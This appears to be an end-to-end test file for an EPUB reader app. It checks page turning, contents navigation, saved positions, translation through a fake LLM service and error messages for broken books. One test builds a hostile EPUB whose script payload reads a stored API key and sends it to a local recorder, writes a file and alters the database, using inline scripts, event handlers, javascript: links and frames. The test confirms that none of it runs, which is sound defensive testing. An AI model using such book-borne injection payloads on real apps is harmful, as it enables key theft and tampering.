import { test } from "node:test";
import assert from "node:assert/strict";
import { spawnSync } from "node:child_process";
import { mkdirSync, rmSync, writeFileSync } from "node:fs";
import path from "node:path";
import { createServer } from "node:http";
import { existsSync } from "node:fs";
import { callInPage, waitFor, withApp } from "../lib/app.mjs";
import { makeBook, makeEpub, makePng, xhtml } from "../lib/epub-fixture.mjs";
import {
  FAKE_AI_PORT,
  FAKE_AI_URL,
  DEFAULT_TRANSLATION,
  listenWhenFree,
  startKeyedAiServer,
} from "../lib/fake-ai-server.mjs";
import { clearKey, storeKey, withKeychainStalled } from "../lib/keychain.mjs";
import {
  bodyHas,
  click,
  closeReader,
  EPUB_CONTAINER,
  openEpubReader,
  openShelf,
  sql,
} from "../lib/ui.mjs";

const ARROW_RIGHT = "\uE014";
const ARROW_LEFT = "\uE012";

async function importBook(session, file) {
  const r = await callInPage(session, "importSources", [{ type: "path", path: file }]);
  assert.equal(r.ok, true, r.error);
  const [outcome] = r.value;
  assert.ok(outcome.book, JSON.stringify(outcome));
  return outcome.book;
}

// The section shown and the first paragraph or heading that starts on the page shown.
const pageState = `
  const el = ${EPUB_CONTAINER};
  const frame = el && el.querySelector("iframe");
  const doc = frame && frame.contentDocument;
  if (!el || el.dataset.ready !== "true" || !doc || !doc.body) return null;
  const c = el.getBoundingClientRect();
  const f = frame.getBoundingClientRect();
  const start = [...doc.body.querySelectorAll("p, h1, h2, h3")].find((p) => {
    const r = p.getBoundingClientRect();
    const left = f.left - c.left + r.left;
    return r.height > 0 && left >= -1 && left < c.width - 1;
  });
  return start ? { section: doc.title, first: start.textContent.trim().slice(0, 40) } : null;`;

async function page(session) {
  return session.waitFor(pageState);
}

// Opens the book from the shelf and waits until it is laid out and its cover has gone.
async function openReader(session, title) {
  await openEpubReader(session, title);
  return page(session);
}

// A point of the book's page, as fractions of the container, in viewport pixels.
async function pointIn(session, fx, fy) {
  return session.execute(
    `const r = ${EPUB_CONTAINER}.getBoundingClientRect(); return { x: r.left + r.width * arguments[0], y: r.top + r.height * arguments[1] };`,
    fx,
    fy,
  );
}

// Rounded up to whole pixels, so a zone's bound is hit from inside the middle zone.
async function clickZone(session, fx) {
  const { x, y } = await pointIn(session, fx, 0.5);
  await session.clickAt(Math.ceil(x), Math.round(y));
}

// Whether the element with the id starts on the page shown.
const idOnPage = (id) =>
  `const frame = ${EPUB_CONTAINER}.querySelector("iframe"), c = ${EPUB_CONTAINER}.getBoundingClientRect();
   const e = frame && frame.contentDocument && frame.contentDocument.getElementById(${JSON.stringify(id)});
   if (!e) return false;
   const left = frame.getBoundingClientRect().left - c.left + e.getBoundingClientRect().left;
   return left >= -1 && left < c.width - 1;`;

const stageSize = (session) =>
  session.execute(`const el = ${EPUB_CONTAINER}; return [el.clientWidth, el.clientHeight];`);

// Once the stage has another size than before, the book is laid out for it (its frame is
// drawn again at the stage's height) and then shown at its page again: waits for both,
// answers the new size, and fails with the page shown when it is not the expected one.
async function relaidOutAt(session, before, expected) {
  const now = await session.waitFor(
    `const el = ${EPUB_CONTAINER}, frame = el.querySelector("iframe");
     const size = [el.clientWidth, el.clientHeight];
     return JSON.stringify(size) !== ${JSON.stringify(JSON.stringify(before))} && !!frame &&
       frame.getBoundingClientRect().height === el.clientHeight && size;`,
  );
  const shown = `const s = (() => { ${pageState} })(); return !!s && JSON.stringify(s) === ${JSON.stringify(JSON.stringify(expected))};`;
  await session.waitFor(shown).catch(() => {});
  assert.deepEqual(await page(session), expected);
  return now;
}

async function turnsTo(session, before) {
  return session.waitFor(
    `const s = (() => { ${pageState} })(); return s && s.first !== ${JSON.stringify(before.first)} || s && s.section !== ${JSON.stringify(before.section)} ? s : null;`,
  );
}

// The viewport rectangle of an element of the shown section.
async function frameRect(session, selector) {
  return session.execute(
    `const frame = ${EPUB_CONTAINER}.querySelector("iframe");
     const e = frame?.contentDocument?.querySelector(arguments[0]);
     if (!e) return null;
     const f = frame.getBoundingClientRect(), r = e.getBoundingClientRect(), c = ${EPUB_CONTAINER}.getBoundingClientRect();
     return { left: f.left + r.left, top: f.top + r.top, width: r.width, height: r.height, inPage: f.left - c.left + r.left >= -1 && f.left - c.left + r.left < c.width - 1 };`,
    selector,
  );
}

// The saved reading position once it is in the chapter (positions saved before stay behind).
async function pollProgress(session, bookId, chapter) {
  const end = Date.now() + 15000;
  for (;;) {
    const [row] = await sql(
      session,
      "SELECT cfi_position, progress_percent, current_chapter FROM reading_progress WHERE book_id = ?",
      [bookId],
    );
    if (row && row.current_chapter === chapter) return row;
    if (Date.now() > end)
      throw new Error(`no progress saved in ${chapter}: ${JSON.stringify(row)}`);
    await new Promise((r) => setTimeout(r, 250));
  }
}

test("an EPUB turns pages by click zone and key, jumps from its contents and reopens where it was left", async (t) => {
  await withApp(t, async ({ session, dirs }) => {
    const file = path.join(dirs.home, "tide.epub");
    writeFileSync(file, makeEpub({ title: "Tide Pools", chapters: 3, scripts: true }));
    const book = await importBook(session, file);

    const first = await openReader(session, "Tide Pools");
    assert.equal(first.section, "Chapter 1");
    assert.equal(first.first, "Chapter 1");
    // The book's scripts (inline and from its file) and its image's error handler stay inert,
    // while the reader's own listeners in the frame work (the zones below).
    await session.waitFor(
      `return ${EPUB_CONTAINER}.querySelector("iframe")?.contentDocument?.querySelector('img[src="missing.png"]')?.complete`,
    );
    assert.equal(await session.execute(`return window.__bookScript ?? null`), null);
    assert.equal(
      await session.execute(
        `return document.querySelector('button[aria-label="上一页"]').disabled`,
      ),
      true,
    );

    // The right zone turns forward, even on a link (the frame never follows one), the left
    // zone back, the keys likewise.
    const link = await frameRect(session, "a[href] p");
    const right = await pointIn(session, 0.85, 0.5);
    await session.clickAt(Math.round(right.x), Math.round(link.top + link.height / 2));
    const second = await turnsTo(session, first);
    assert.equal(second.section, "Chapter 1");
    await clickZone(session, 0.1);
    assert.deepEqual(await turnsTo(session, second), first);
    await session.pressKeys(ARROW_RIGHT);
    assert.deepEqual(await turnsTo(session, first), second);
    await session.pressKeys(ARROW_LEFT);
    assert.deepEqual(await turnsTo(session, second), first);

    // The middle zone (its bounds included) toggles immersive mode, and the book, laid out
    // again for the stage's new size, shows the page it showed.
    const immersive = `return document.querySelector('[data-slot="reader-header"]').className.includes("opacity-0")`;
    let size = await stageSize(session);
    await clickZone(session, 0.3);
    await session.waitFor(immersive);
    size = await relaidOutAt(session, size, first);
    await clickZone(session, 0.5);
    await session.waitFor(immersive.replace("return ", "return !"));
    await relaidOutAt(session, size, first);

    // A link in the text is followed to its target; the frame itself never navigates.
    const inline = await frameRect(session, "#inline-link");
    await session.clickAt(
      Math.round(inline.left + inline.width / 2),
      Math.round(inline.top + inline.height / 2),
    );
    await session.waitFor(`return (() => { ${pageState} })()?.section === "Chapter 3"`);
    await session.waitFor(idOnPage("s3"));

    // The keys turn pages again once the contents are closed by their own toggle, which
    // keeps the focus.
    const linked = await page(session);
    await click(session, '[data-slot="reader-header"] button', "目录");
    await session.waitFor(`return !!document.querySelector('[role="dialog"][aria-label="目录"]')`);
    await click(session, '[data-slot="reader-header"] button', "目录");
    await session.waitFor(`return !document.querySelector('[role="dialog"][aria-label="目录"]')`);
    await session.pressKeys(ARROW_RIGHT);
    await turnsTo(session, linked);

    // The contents jump to a heading inside a chapter.
    await click(session, '[data-slot="reader-header"] button', "目录");
    await click(session, '[role="dialog"][aria-label="目录"] button', "Section 2.2");
    await session.waitFor(`return (() => { ${pageState} })()?.section === "Chapter 2"`);
    await session.waitFor(idOnPage("s2"));
    const jumped = await page(session);
    assert.notEqual(jumped.first, "Chapter 2");

    // The position is saved 2 s after the page settles, with the chapter's label.
    const saved = await pollProgress(session, book.id, "Chapter 2");
    assert.match(saved.cfi_position, /^epubcfi\(/);
    await closeReader(session);

    const reopened = await openReader(session, "Tide Pools");
    assert.deepEqual(reopened, jumped);

    // A font size chosen in the settings reaches the book's text at once and is stored.
    await click(session, '[data-slot="reader-header"] button', "设置");
    await click(session, '[role="dialog"][aria-label="设置"] button', "20");
    await session.waitFor(
      `return ${EPUB_CONTAINER}.querySelector("iframe")?.contentDocument?.body?.style.fontSize === "20px"`,
    );
    await waitFor(
      async () =>
        (await sql(session, "SELECT value FROM settings WHERE key = 'reader_font_size'"))[0]
          ?.value === "20",
      "the font size stored",
    );
    // Closed by its key, the sheet leaves the keys to the pages.
    const sized = await page(session);
    await session.pressKeys("\uE00C");
    await session.waitFor(`return !document.querySelector('[role="dialog"][aria-label="设置"]')`);
    await session.pressKeys(ARROW_RIGHT);
    await turnsTo(session, sized);

    // The locations arrive in the background and give the pill a percentage above 0.
    await session.waitFor(
      `const t = document.querySelector('[data-testid="reader-nav-pill"]').textContent; return /[1-9]\\d*%/.test(t) && t;`,
      { timeoutMs: 30000 },
    );
    assert.deepEqual(
      await session.execute(`return window.__autotest_errors`),
      [],
      "no script errors",
    );
  });
});

// A key sent by the page itself to the element with the focus, once the script's condition
// holds: a driver's key press arrives too late for a moment of a few frames on a busy machine.
const keyWhen = (setup) =>
  `const el = ${EPUB_CONTAINER};
   const press = () => (document.activeElement ?? document.body).dispatchEvent(
     new KeyboardEvent("keydown", { key: "ArrowRight", bubbles: true, cancelable: true }));
   ${setup}
   return null;`;

test("a page turned by its key just before or while the book is laid out again for a new stage size is kept", async (t) => {
  await withApp(t, async ({ session, dirs }) => {
    const file = path.join(dirs.home, "tide.epub");
    writeFileSync(file, makeEpub({ title: "Tide Pools", chapters: 2 }));
    await importBook(session, file);
    const first = await openReader(session, "Tide Pools");
    const prevDisabled = `return document.querySelector('button[aria-label="上一页"]').disabled`;
    assert.equal(await session.execute(prevDisabled), true);
    const [width, height] = await session.execute(`return [window.outerWidth, window.outerHeight]`);

    const cases = [
      // The new layout follows 150 ms after the stage's last new size: the turn is still
      // under way when it begins. The stage narrows, so the page turned to stays a later one.
      [
        "just before",
        width - 240,
        `const before = el.clientWidth;
         const observer = new ResizeObserver(() => {
           if (el.clientWidth === before) return;
           observer.disconnect();
           setTimeout(press, 140);
         });
         observer.observe(el);`,
      ],
      // The new layout begins when epub.js takes the shown section's frame away, before the
      // place is shown again.
      [
        "while",
        width,
        `const observer = new MutationObserver((records) => {
           if (!records.some((r) => [...r.removedNodes].some((n) => n.nodeName === "IFRAME"))) return;
           observer.disconnect();
           press();
         });
         observer.observe(el, { childList: true, subtree: true });`,
      ],
    ];
    for (const [when, newWidth, setup] of cases) {
      await session.execute(keyWhen(setup));
      await session.setWindowSize(newWidth, height);
      // The reader ends on a page after the first, reported as where it is; the key back
      // leads to the first page again.
      const turned = await session
        .waitFor(
          `const s = (() => { ${pageState} })();
           return !!s && s.first !== ${JSON.stringify(first.first)} &&
             !document.querySelector('button[aria-label="上一页"]').disabled && s;`,
        )
        .catch((e) => assert.fail(`turned ${when} the new layout: ${e.message}`));
      assert.equal(turned.section, "Chapter 1", when);
      await session.pressKeys(ARROW_LEFT);
      assert.deepEqual(await turnsTo(session, turned), first, when);
      await session.waitFor(prevDisabled);
    }
  });
});

// The fake translation service, and the app with its LLM service pointed there and one book
// of two chapters, "Tide Pools", imported.
async function withTranslationBook(t, body) {
  const service = await startKeyedAiServer(t);
  await withApp(t, async ({ session, dirs }) => {
    await callInPage(session, "setServiceBaseUrls", { llm: FAKE_AI_URL, embedding: FAKE_AI_URL });
    const file = path.join(dirs.home, "tide.epub");
    writeFileSync(file, makeEpub({ title: "Tide Pools", chapters: 2 }));
    const book = await importBook(session, file);
    await body({ session, service, book });
  });
}

// Drags across the first words of the open book's second paragraph and presses 翻译 on the
// action bar that comes.
async function translateSecondParagraphStart(session) {
  const p = await frameRect(session, "p:nth-of-type(3)");
  const y = p.top + 12;
  await session.dragFromTo(p.left + 2, y, p.left + 160, y);
  await session.waitFor(
    `return !!document.querySelector('[role="toolbar"][aria-label="划词操作"]')`,
  );
  await click(session, '[role="toolbar"] button', "翻译");
}

const TRANSLATION_CARD = `document.querySelector('[role="dialog"][aria-label="翻译"]')?.textContent`;

test("a translation asked for while the keychain is slow to give the key waits for it", async (t) => {
  await withTranslationBook(t, async ({ session, service }) => {
    await withKeychainStalled(async () => {
      // The reader asks for the key as it opens; the answer is held back until after the press.
      await openReader(session, "Tide Pools");
      await translateSecondParagraphStart(session);
      await session.waitFor(`return !!document.querySelector('[aria-label="正在翻译"]')`);
      await new Promise((r) => setTimeout(r, 1000));
      assert.doesNotMatch(await session.execute(`return ${TRANSLATION_CARD}`), /API Key/);
    });
    await session.waitFor(
      `return ${TRANSLATION_CARD}?.includes(${JSON.stringify(DEFAULT_TRANSLATION.translation)})`,
    );
    assert.equal(service.requests.length, 1);
    assert.equal(service.requests[0].headers.authorization, "Bearer sk-e2e");
  });
});

test("a selection is translated through the LLM service and saved as one highlight", async (t) => {
  await withTranslationBook(t, async ({ session, service, book }) => {
    await openReader(session, "Tide Pools");
    await translateSecondParagraphStart(session);
    await session
      .waitFor(
        `return ${TRANSLATION_CARD}.includes(${JSON.stringify(DEFAULT_TRANSLATION.translation)})`,
      )
      .catch(async (e) =>
        assert.fail(
          `${e.message}; the card says ${await session.execute(`return ${TRANSLATION_CARD}`)}`,
        ),
      );
    assert.equal(service.requests.length, 1);
    assert.equal(service.requests[0].headers.authorization, "Bearer sk-e2e");
    const prompt = service.requests[0].json.messages[1].content;
    assert.match(prompt, /^Word\/phrase: "Chapter 1 paragra/);
    assert.match(prompt, /Context: "Chapter 1 paragraph 2\. The tide/);

    await click(session, '[role="dialog"][aria-label="翻译"] button', "收藏");
    await session.waitFor(bodyHas("已收藏"));
    const rows = await sql(
      session,
      "SELECT source_text, target_text, cfi_position, highlight_type, provider, is_flashcard FROM translations WHERE book_id = ?",
      [book.id],
    );
    assert.equal(rows.length, 1);
    assert.equal(rows[0].target_text, DEFAULT_TRANSLATION.translation);
    assert.match(rows[0].source_text, /^Chapter 1 paragra/);
    assert.match(rows[0].cfi_position, /^epubcfi\(.*,.*,.*\)$/);
    assert.equal(rows[0].provider, "deepseek");
    assert.equal(rows[0].highlight_type, "word");
    assert.equal(rows[0].is_flashcard, 1);

    // Escape closes the card; the mark stays.
    await session.pressKeys("\uE00C");
    await session.waitFor(`return !document.querySelector('[role="dialog"][aria-label="翻译"]')`);
    const marks = `return [...${EPUB_CONTAINER}.querySelectorAll("g.hl")].map((g) => g.getAttribute("fill"))`;
    assert.deepEqual(await session.execute(marks), ["#fef08a"]);

    // With text still selected, a double press elsewhere ends that selection with its first
    // press (no page turn) and selects the word under it with its second.
    const word = await session.execute(
      `const frame = ${EPUB_CONTAINER}.querySelector("iframe"), doc = frame.contentDocument;
       const text = doc.querySelectorAll("p")[3].firstChild, at = text.data.indexOf("anemones");
       const range = doc.createRange(); range.setStart(text, at + 2); range.setEnd(text, at + 3);
       const r = range.getBoundingClientRect(), f = frame.getBoundingClientRect();
       return { x: f.left + r.left + r.width / 2, y: f.top + r.top + r.height / 2 };`,
    );
    await session.doubleClickAt(word.x, word.y);
    await session.waitFor(
      `return !!document.querySelector('[role="toolbar"][aria-label="划词操作"]')`,
    );
    assert.equal(
      await session.execute(
        `return ${EPUB_CONTAINER}.querySelector("iframe").contentDocument.getSelection().toString()`,
      ),
      "anemones",
    );
    await session.pressKeys("\uE00C");
    await session.waitFor(`return !document.querySelector('[aria-label="划词操作"]')`);

    await closeReader(session);
    // A second saved selection further on in the same text, stored behind the store's back:
    // only the rows read for the reopened book bring it, and with it the first one again.
    const [first] = await sql(session, "SELECT cfi_position FROM translations WHERE book_id = ?", [
      book.id,
    ]);
    const later = first.cfi_position.replace(
      /,\/1:(\d+),\/1:(\d+)\)$/,
      (_, from, to) => `,/1:${Number(to) + 5},/1:${Number(to) + 12})`,
    );
    assert.notEqual(later, first.cfi_position);
    await sql(
      session,
      "INSERT INTO translations (id, book_id, source_text, target_text, cfi_position, highlight_type, provider, created_at, is_flashcard) VALUES ('later', ?, 'later', '后来', ?, 'word', 'deepseek', ?, 0)",
      [book.id, later, Date.now()],
    );
    await openReader(session, "Tide Pools");
    // The store's rows are marked again whenever they change; the first range keeps its one
    // mark, laid in the same pass that laid the second one.
    await session.waitFor(`return ${EPUB_CONTAINER}.querySelectorAll("g.hl").length > 1`);
    assert.deepEqual(await session.execute(marks), ["#fef08a", "#fef08a"]);
  });
});

test("books made by pandoc open: EPUB 2 with its NCX, EPUB 3 with its nav, CJK text, an image, nested contents", async (t) => {
  await withApp(t, async ({ session, dirs }) => {
    const work = path.join(dirs.home, "pandoc");
    mkdirSync(work, { recursive: true });
    writeFileSync(path.join(work, "pic.png"), makePng(120, 80));
    const chinese = "潮水退去的时候，石头上留下了很多小螃蟹。孩子们沿着悬崖小路走下来，数着它们。";
    writeFileSync(
      path.join(work, "book.md"),
      [
        "# 第一章 潮水",
        Array(12).fill(chinese).join(""),
        "![一张图片](pic.png)",
        "## 第一节 石头",
        Array(40).fill(chinese).join("\n\n"),
        "### 小节 深处",
        "更深的地方有鱼。",
        "#### 第四层",
        "最深处。",
        "# Chapter Two",
        "English text here.",
      ].join("\n\n"),
    );
    for (const [format, title] of [
      ["epub2", "潮间带二"],
      ["epub3", "潮间带三"],
    ]) {
      const out = path.join(work, `${format}.epub`);
      const r = spawnSync(
        "pandoc",
        [
          "book.md",
          "-o",
          out,
          "-t",
          format,
          "--metadata",
          `title=${title}`,
          "--metadata",
          "author=作者甲",
          "--toc-depth=4",
        ],
        { cwd: work, encoding: "utf8" },
      );
      assert.equal(r.status, 0, r.stderr);
      const book = await importBook(session, out);
      const [{ toc }] = await sql(session, "SELECT toc FROM books WHERE id = ?", [book.id]);
      const labels = (entries, depth = 0) =>
        entries.flatMap((e) => [`${depth}:${e.label}`, ...labels(e.subitems, depth + 1)]);
      assert.deepEqual(
        labels(JSON.parse(toc)).filter((l) => !l.endsWith(title)),
        ["0:第一章 潮水", "1:第一节 石头", "2:小节 深处", "3:第四层", "0:Chapter Two"],
        format,
      );

      await openReader(session, title);
      // A nested entry of the contents leads to its heading.
      await click(session, '[data-slot="reader-header"] button', "目录");
      await click(session, '[role="dialog"][aria-label="目录"] button', "小节 深处");
      await session.waitFor(idOnPage("小节-深处"));
      // The section's image and the book's stylesheet are loaded from the book.
      const loaded = await session.execute(
        `const doc = ${EPUB_CONTAINER}.querySelector("iframe").contentDocument;
         const img = doc.querySelector("img");
         const sheets = [...doc.querySelectorAll('link[rel="stylesheet"]')].map((l) => !!l.sheet && l.sheet.cssRules.length > 0);
         return { text: doc.body.textContent.includes("潮水退去"), image: !!img && img.complete && img.naturalWidth === 120, sheets };`,
      );
      assert.deepEqual(loaded, { text: true, image: true, sheets: [true] }, format);

      // Selecting the image alone (the poll finds selections made otherwise) reports nothing
      // and throws nothing. The poll looks at the selection every 250 ms and a report follows
      // its look by 150 ms: three looks after the image was selected, one would be shown. A
      // look may read the selection more than once; it counts once.
      await session.execute(
        `const doc = ${EPUB_CONTAINER}.querySelector("iframe").contentDocument;
         const range = doc.createRange(); range.selectNode(doc.querySelector("img"));
         doc.getSelection().removeAllRanges(); doc.getSelection().addRange(range);
         window.__selectionLooks = 0;
         const own = doc.getSelection.bind(doc);
         let looking = false;
         doc.getSelection = () => {
           if (!looking) {
             looking = true;
             window.__selectionLooks++;
             queueMicrotask(() => (looking = false));
           }
           return own();
         };
         return null;`,
      );
      await session.waitFor(`return window.__selectionLooks >= 3`);
      assert.equal(
        await session.execute(`return !!document.querySelector('[aria-label="划词操作"]')`),
        false,
      );
      await closeReader(session);
    }
    assert.deepEqual(await session.execute(`return window.__autotest_errors`), []);
  });
});

test("a broken, an encrypted and a vanished book show why they cannot be read", async (t) => {
  await withApp(t, async ({ session, dirs }) => {
    const broken = path.join(dirs.home, "broken.epub");
    writeFileSync(broken, Buffer.from("PK\u0003\u0004 this is not a book"));
    const encrypted = path.join(dirs.home, "locked.epub");
    writeFileSync(encrypted, makeEpub({ title: "Locked", chapters: 1, encrypted: true }));
    const vanished = path.join(dirs.home, "gone.epub");
    writeFileSync(vanished, makeEpub({ title: "Gone", chapters: 1 }));
    const gone = await importBook(session, vanished);
    rmSync(vanished);
    for (const [id, title, file] of [
      ["broken", "Broken", broken],
      ["locked", "Locked", encrypted],
    ])
      await sql(
        session,
        "INSERT INTO books (id, file_path, title, author, format, created_at) VALUES (?, ?, ?, '', 'epub', ?)",
        [id, file, title, Date.now()],
      );
    await callInPage(session, "reloadBooks");

    for (const [title, message] of [
      ["Broken", /^加载失败：.+/],
      ["Locked", /^加载失败：此书已加密（DRM），无法阅读$/],
      [gone.title, /^加载失败：.*gone\.epub.*/],
    ]) {
      await openShelf(session);
      await click(session, "button", `阅读：${title}`);
      const text = await session.waitFor(
        `const e = [...document.querySelectorAll('[data-testid="reading-stage"] div')].find((d) => d.textContent.startsWith("加载失败：") && d.children.length === 0); return e && e.textContent;`,
        { timeoutMs: 20000 },
      );
      assert.match(text, message, title);
      assert.equal(
        await session.execute(
          `return document.querySelector('button[aria-label="下一页"]').disabled`,
        ),
        true,
      );
      await closeReader(session);
    }
  });
});

// A server on the loopback port the page's HTTP bridge may reach in tests, which only
// records what reaches it.
async function startRecorder(t) {
  const paths = [];
  const server = createServer((req, res) => {
    paths.push(req.url);
    res.end("ok");
  });
  await listenWhenFree(server, FAKE_AI_PORT);
  t.after(() => server.close());
  return { url: FAKE_AI_URL, paths };
}

test("nothing of a book runs, whatever its markup: no command, file, row, title or request comes of it", async (t) => {
  const recorder = await startRecorder(t);
  storeKey("deepseek", "sk-secret-e2e");
  t.after(() => clearKey("deepseek"));
  await withApp(t, async ({ session, dirs }) => {
    const pwned = path.join(dirs.home, "pwned.txt");
    // What a script of the book would do with the page within its reach: read a key and send
    // it out, write a file, store a row and retitle the window.
    const payload = `top.document.title = "pwned"; var e = top.__vantle_e2e;
      e.appFetch("${recorder.url}/ran");
      e.invoke("get_api_key", { provider: "deepseek" }).then(function (k) { e.appFetch("${recorder.url}/key?" + encodeURIComponent(JSON.stringify(k))); });
      e.writeTextFile(${JSON.stringify(pwned)}, "pwned");
      e.getDatabase().then(function (db) { db.execute("INSERT INTO settings (key, value) VALUES ('pwned', '1')"); });`;
    const inAttribute = payload.replace(/\s+/g, " ").replace(/&/g, "&amp;").replace(/"/g, "&quot;");
    // Inline scripts and handlers, and a script that is a file of the book (epub.js gives it
    // an address of the app's own origin).
    const script = `<script>${payload}</script><script src="x.js"></script>`;
    const centred = (html) => `<p style="text-align: center">${html}</p>`;
    const sections = [
      {
        href: "ns-head.xhtml",
        // An empty head of another namespace before the real one.
        text: `<?xml version="1.0" encoding="utf-8"?>\n<html xmlns="http://www.w3.org/1999/xhtml" xmlns:x="urn:x"><x:head/><head><title>ns-head</title>${script}</head><body onload="${inAttribute}"><p>A namespaced head.</p>${script}<img src="missing.png" alt="" onerror="${inAttribute}"/><svg xmlns="http://www.w3.org/2000/svg" onload="${inAttribute}" width="10" height="10"/></body></html>`,
      },
      {
        href: "xml-error.xhtml",
        text: xhtml("xml-error", `<p>Fish & chips.</p>${script}<p>After the error.</p>`),
      },
      {
        href: "frames.xhtml",
        text: xhtml(
          "frames",
          `<p>Frames.</p><iframe srcdoc="&lt;script src=&quot;x.js&quot;&gt;&lt;/script&gt;"/><iframe src="page.html"/><object data="page.html" type="text/html"/><embed src="page.html" type="text/html"/>`,
        ),
      },
      {
        href: "refresh.xhtml",
        text: xhtml("refresh", `<p>Refreshed away?</p>`, {
          head: `<META HTTP-EQUIV="REFRESH" CONTENT="0; url=/index.html"/>`,
        }),
      },
      {
        href: "form.xhtml",
        text: xhtml(
          "form",
          `<form action="${recorder.url}/form" method="get">${centred(`<input name="q" value="x" autofocus="autofocus" onfocus="${inAttribute}"/><button id="send" type="submit">Send</button>`)}</form>`,
        ),
      },
      {
        href: "link.xhtml",
        text: xhtml(
          "link",
          centred(`<a id="js" href="javascript:${encodeURIComponent(payload)}">Follow me</a>`),
        ),
      },
    ];
    const file = path.join(dirs.home, "hostile.epub");
    writeFileSync(
      file,
      makeBook({
        title: "Hostile",
        sections,
        files: [
          ["x.js", payload, "application/javascript"],
          ["page.html", `<html><body>${script}</body></html>`, "text/html"],
        ],
        toc: sections.map((s) => ({ label: s.href, href: s.href })),
      }),
    );
    await importBook(session, file);
    const windowTitle = await session.title();
    await openReader(session, "Hostile");

    // A request of the test's own through the page's HTTP bridge: once it has arrived, any
    // request the book's scripts made earlier in the same page would have too.
    let markers = 0;
    const roundTrip = async () => {
      const marker = `/after-${++markers}`;
      await session.executeAsync(
        `const [url, done] = arguments; window.__vantle_e2e.appFetch(url).then((r) => r.text()).then(done, (e) => done(String(e)));`,
        recorder.url + marker,
      );
      assert.ok(recorder.paths.includes(marker));
    };
    // The section's title and text, once its frame shows it. The stage can still settle to
    // its size after a section is first drawn, and the book is drawn again in a new frame for
    // it, so every look at the frame waits for it to be there.
    const shown = (title) =>
      session.waitFor(
        `const d = ${EPUB_CONTAINER}.querySelector("iframe")?.contentDocument;
         return d?.title === ${JSON.stringify(title)} && d.body ? d.title + ":" + d.body.textContent : null`,
      );
    const immersive = `return document.querySelector('[data-slot="reader-header"]').className.includes("opacity-0")`;
    const clickOn = async (selector) => {
      let r = await frameRect(session, selector);
      for (let tries = 0; !r && tries < 50; tries++) {
        await new Promise((resolve) => setTimeout(resolve, 100));
        r = await frameRect(session, selector);
      }
      assert.ok(r, selector);
      await session.clickAt(Math.round(r.left + r.width / 2), Math.round(r.top + r.height / 2));
    };

    for (const { href } of sections) {
      const title = href.replace(".xhtml", "");
      const frameText = await shown(title);
      if (title === "xml-error") assert.match(frameText, /Fish & chips\.\s*After the error\./);
      if (title === "refresh") {
        // A refresh of the same delay in a frame of the test's own has happened: the book's
        // would have too, and its frame still shows the chapter.
        await session.executeAsync(`const done = arguments[0];
          const f = document.createElement("iframe"); let loads = 0;
          f.addEventListener("load", () => { if (++loads === 2) { f.remove(); done(); } });
          f.srcdoc = '<meta http-equiv="refresh" content="0; url=about:blank">'; document.body.append(f);`);
        assert.equal(await shown(title), "refresh:Refreshed away?");
      }
      // A press on a form's button or a script link is a press on the page's middle: it
      // toggles immersive mode and does nothing else.
      if (title === "form") {
        await clickOn("#send");
        await session.waitFor(immersive);
      }
      if (title === "link") {
        await clickOn("#js");
        await session.waitFor(immersive.replace("return ", "return !"));
      }
      await roundTrip();
      assert.deepEqual(
        recorder.paths.filter((p) => !p.startsWith("/after-")),
        [],
        title,
      );
      if (title !== "link") await session.pressKeys(ARROW_RIGHT);
    }

    // Nor does any blob: address of the app's origin run as script in the page itself.
    const loaded = await session.executeAsync(
      `const [payload, done] = arguments;
       const s = document.createElement("script");
       s.src = URL.createObjectURL(new Blob([payload], { type: "text/javascript" }));
       s.onload = () => done("ran");
       s.onerror = () => done("refused");
       document.head.append(s);`,
      payload,
    );
    assert.equal(loaded, "refused");
    await roundTrip();
    assert.deepEqual(
      recorder.paths.filter((p) => !p.startsWith("/after-")),
      [],
    );
    assert.equal(existsSync(pwned), false);
    assert.deepEqual(await sql(session, "SELECT key FROM settings WHERE key = 'pwned'"), []);
    assert.equal(await session.title(), windowTitle);
    assert.notEqual(windowTitle, "pwned");
  });
});
